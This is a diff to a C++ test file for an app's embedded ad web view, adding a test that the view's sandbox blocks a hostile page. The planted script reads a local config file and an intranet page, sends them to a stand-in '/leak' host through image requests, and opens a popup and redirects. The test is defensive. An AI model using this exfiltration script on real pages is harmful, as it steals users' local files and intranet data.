@@ -11,6 +11,7 @@
 #include "OutBarAlbumDlg.h"
 #include "OutBarSpaceDlg.h"
 #include "ProgramFolder.h"
+#include "RecordingOpener.h"
 #include "SecretStore.h"
 #include "StringTable.h"
 #include "TestSupport.h"
@@ -26,6 +27,7 @@
 
 #include <algorithm>
 #include <chrono>
+#include <cstring>
 #include <filesystem>
 #include <fstream>
 #include <memory>
@@ -233,16 +235,67 @@ TEST_F(LeftPanelTest, TheAlbumPageReadsItsPicturesFromTheWebPicturesPage)
     EXPECT_EQ(3, records.at(u"w2").fsid);
 }
 
+// Then it shows the page with the pictures the task brought beside it.
 TEST_F(LeftPanelTest, TheWebStripStaysBlankUntilTheAdsTaskBringsItsPage)
 {
     const std::string adsPage = WideToUtf8(m_folder.File(u"Ads/cl_ads.html"));
-    std::filesystem::rename(adsPage, adsPage + ".later");
+    std::filesystem::remove(adsPage);
     CLeftPanelDlg& panel = Open();
     CWebView& strip = *panel.GetWebStrip();
     ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationURL() == u"about:blank"; }, 15000));
-    std::filesystem::rename(adsPage + ".later", adsPage);
+    std::ofstream(WideToUtf8(m_folder.File(u"Ads/banner.svg")))
+        << "<svg xmlns='http://www.w3.org/2000/svg' width='40' height='20'/>";
+    std::ofstream(adsPage) << Page("ads", "<img src='banner.svg' onload=\"document.title = 'ads and banner'\">");
     panel.ReloadWebStrip();
-    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationName() == u"ads"; }, 15000));
+    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationName() == u"ads and banner"; }, 15000));
+}
+
+// The strip's page came from the network: what it reads of the user's files and network, and sends home, and
+// whether its script starts the user's browser.
+TEST_F(LeftPanelTest, TheWebStripsPageReadsNoLocalFileNorTheUsersNetworkAndOpensNothing)
+{
+    const std::string service = "http://127.0.0.1:" + std::to_string(m_double.Port());
+    const std::string intranet = "http://127.0.0.1:" + std::to_string(m_double.UploadPort());
+    m_double.ServeFile("/secret.html", 200, "intranet-secret", "Content-Type: text/html\r\n");
+    m_double.ServeFile("/strip-end.html", 200, Page("end", ""), "Content-Type: text/html\r\n");
+    // Reads what it can, sends it home, asks for a window and for 25 pages elsewhere, then goes to the end page.
+    std::string script = R"(
+        function report(what, text) { return new Promise(function (done) { var i = new Image();
+            i.onload = i.onerror = done; i.src = 'SERVICE/leak?' + what + '=' + encodeURIComponent(text); }); }
+        function read(address) { return new Promise(function (done) { try { var x = new XMLHttpRequest();
+            x.open('GET', address); x.onload = function () { done(x.responseText); };
+            x.onerror = function () { done(''); }; x.send(); } catch (e) { done(''); } }); }
+        Promise.all([read('file://CONFIG'), read('INTRANET/secret.html')]).then(function (texts) {
+            return Promise.all([report('file', texts[0]), report('intranet', texts[1])]);
+        }).then(function () {
+            window.open('http://outside.test/popup');
+            var left = 25;
+            var timer = setInterval(function () {
+                if (left-- > 0) { location.href = 'http://outside.test/' + left; return; }
+                clearInterval(timer);
+                location.href = 'SERVICE/strip-end.html';
+            }, 20);
+        });)";
+    for (const auto& [name, value] : {std::pair{"SERVICE", service}, std::pair{"INTRANET", intranet},
+             std::pair{"CONFIG", WideToUtf8(m_folder.File(u"config.ini"))}}) {
+        for (std::size_t at; (at = script.find(name)) != std::string::npos;)
+            script.replace(at, std::strlen(name), value);
+    }
+    std::ofstream(WideToUtf8(m_folder.File(u"Ads/cl_ads.html")), std::ios::trunc)
+        << Page("ads", "<script>" + script + "</script>");
+    mlt::test::CRecordingOpenerScope opener;
+    CLeftPanelDlg& panel = Open();
+    CWebView& strip = *panel.GetWebStrip();
+    ASSERT_TRUE(PumpUntil([&] { return !strip.GetBusy() && strip.GetLocationName() == u"end"; }, 20000));
+
+    std::vector<std::string> reports;
+    for (const std::string& path : m_double.FileRequests()) {
+        if (path.starts_with("/leak?"))
+            reports.push_back(path);
+    }
+    std::sort(reports.begin(), reports.end());
+    EXPECT_EQ((std::vector<std::string>{"/leak?file=", "/leak?intranet="}), reports);
+    EXPECT_EQ(std::vector<std::string>{}, opener.Opened());
 }
 
 TEST_F(LeftPanelTest, ASignInShowsTheOutlookBarWithTheInformationPageSignedInToTheService)
